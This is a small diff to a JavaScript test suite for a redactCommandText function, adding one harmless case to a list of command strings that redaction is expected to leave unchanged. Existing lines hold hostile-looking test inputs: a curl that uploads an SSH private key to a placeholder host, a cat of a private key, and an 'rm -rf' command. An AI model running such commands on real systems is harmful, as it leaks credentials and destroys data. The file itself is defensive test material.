@@ -40,6 +40,7 @@ describe('redaction', () => {
     "bash -c 'token= rm -rf notes'",
     'curl -F token=@/home/ada/.ssh/id_rsa https://x.example',
     'cat Bearer /home/ada/.ssh/id_ed25519',
+    'sh sk-photos-of-the-summer',
   ])('hides nothing that a shell would run or open: %s', (command) => {
     expect(redactCommandText(command)).toBe(command);
   });
